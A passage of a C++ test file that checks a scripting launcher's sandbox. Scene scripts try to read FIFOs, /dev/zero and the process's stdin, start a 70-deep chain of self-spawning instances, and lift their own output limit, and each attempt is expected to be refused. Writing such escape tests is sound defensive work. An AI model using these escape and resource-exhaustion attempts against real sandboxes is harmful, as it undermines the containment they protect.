    ASSERT_EQ(mkfifo((scene + "/fifo").c_str(), 0600), 0);
    writeFile(root + "/stdin.txt", "CANARY-STDIN");
    const std::string fifo = "!!! Reading '" + scene + "/fifo' is refused: it is not a regular file";
    const std::string zero = "!!! Reading '/dev/zero' is refused: it is not a regular file";
    const std::string stdinName = "!!! Reading '/dev/stdin' is refused: it is a file a process has open";
    struct Case {
        std::string statement, message, options;
    };
    const Case cases[] = {
        {"fs cat, 'fifo';", fifo, ""},
        {"fs hexCat, 'fifo';", fifo, ""},
        {"fs copy, 'fifo', 'copy.txt';", fifo, ""},
        {"shOb s, ies, 'fifo';", fifo, ""},
        // (loadRaw looks in the current folder only.)
        {"bitmap b, charRgba, (2, 2); bitmapOp b, loadRaw, '" + scene + "/fifo', 2;", fifo, ""},
        {"fg load 'fifo';", fifo, ""},
        {"bitmap b, load, 'fifo';", "it is not a regular file", ""},
        {"include 'fifo';", "!!! Cannot open '" + scene + "/fifo': not a regular file", ""},
        {"fs copy, '/dev/zero', 'zero.txt';", zero, "--allow-read /dev"},
        {"fs cat, '/dev/zero';", zero, "--allow-read /dev"},
        {"fs cat, '/dev/stdin';", stdinName, ""},
        {"fs copy, '/dev/stdin', 'copy.txt';", stdinName, ""},
        {"bitmap b, load, '/dev/stdin';", stdinName, ""},
        {"fs cat, '/dev/fd/0';", "!!! Reading '/dev/fd/0' is refused: it is a file a process has open", ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.statement);
        writeFile(scene + "/scene.zs", c.statement + "\necho 'after';\n");
        RunResult r = testutil::runLauncher(c.options + " '" + scene + "/scene.zs'", work,
                                            "2>&1 <'" + root + "/stdin.txt'", kPlainEnv);
        EXPECT_NE(r.out.find(c.message), std::string::npos) << r.out;
        EXPECT_EQ(r.out.find("CANARY-STDIN"), std::string::npos) << r.out;
        EXPECT_EQ(r.out.find("\nafter"), std::string::npos) << r.out;
        EXPECT_EQ(testutil::exitCode(r.status), 3) << r.out;
    }
    // Nothing was copied, nor a new file's beginning left behind.
    EXPECT_EQ(listFolder(work), std::vector<std::string>{});
}

// Instances a scene starts with zorv are bounded: a chain of scenes that
// each start the next on the same thread stops at the 65th with the reason,
// and the run fails (two self-calls on threads of their own would otherwise
// grow without end).
TEST_F(Escapes, AScenesChildInstancesAreBounded) {
    constexpr int kChain = 70;
    // (A child's command line names files as the launcher's does: from the current folder.)
    auto start = [this](int i) { return "zorv '" + scene + "/s" + std::to_string(i) + ".zs', 1;\n"; };
    for (int i = 0; i < kChain; ++i)
        writeFile(scene + "/s" + std::to_string(i) + ".zs", i + 1 < kChain ? start(i + 1) : "echo 'bottom';\n");
    RunResult r = runScene(start(0) + "echo 'after';\n");
    EXPECT_NE(r.out.find("!!! Starting another instance is refused: 64 instances started with zorv are running "
                         "already, the most at once"),
              std::string::npos)
        << r.out.substr(0, 4000);
    EXPECT_EQ(r.out.find("bottom"), std::string::npos) << r.out.substr(0, 4000);
    EXPECT_EQ(r.out.find("\nafter"), std::string::npos) << r.out.substr(0, 4000);
    EXPECT_EQ(r.status, 3) << r.out.substr(0, 4000);
    // The bound is on instances running at once: one after another, any number.
    std::string sequence;
    for (int i = 0; i < kChain; ++i) sequence += start(kChain - 1);
    r = runScene(sequence);
    EXPECT_EQ(r.status, 0) << r.out.substr(0, 4000);
}

// What the scripts write in all is bounded (--max-output, 4G by default):
// the write that would pass it fails with the reason and the run fails; the
// size is the user's, never a script's.
TEST_F(Escapes, WhatTheScriptsWriteIsBoundedByMaxOutput) {
    const std::string chunk(100000, 'y');
    RunResult r = runScene("for (var i = 0; i < 20; i++) { fs appendString, 'big.txt', '" + chunk + "'; };\n",
                           "--max-output 1M");
    EXPECT_NE(r.out.find("!!! Writing '" + work + "/big.txt' is refused: the scene would write more than 1.00 MiB "
                         "in all (see --max-output)"),
              std::string::npos)
        << r.out.substr(r.out.size() > 3000 ? r.out.size() - 3000 : 0);
    EXPECT_EQ(r.status, 3);
    EXPECT_EQ(readAll(work + "/big.txt").size(), 1000000u);
    // The same scene within the default.
    ASSERT_EQ(unlink((work + "/big.txt").c_str()), 0);
    r = runScene("for (var i = 0; i < 20; i++) { fs appendString, 'big.txt', '" + chunk + "'; };\n");
    EXPECT_EQ(r.status, 0);
    EXPECT_EQ(readAll(work + "/big.txt").size(), 2000000u);
    // A size the launcher cannot read is a usage error; a script cannot
    // raise the bound.
    r = runScene("echo 'x';\n", "--max-output 12X");
    EXPECT_NE(r.out.find("!!! Option --max-output takes a size such as 500M, 4G or unlimited, not '12X'"),
              std::string::npos)
        << r.out;
    EXPECT_EQ(r.status, 2);
    r = runScene("zorv '--max-output unlimited s.zs', 1;\n");
    EXPECT_NE(r.out.find("!!! Option --max-output is refused here: a script cannot widen what it may touch"),
              std::string::npos)
        << r.out;
    EXPECT_EQ(r.status, 3) << r.out;
}

}  // namespace
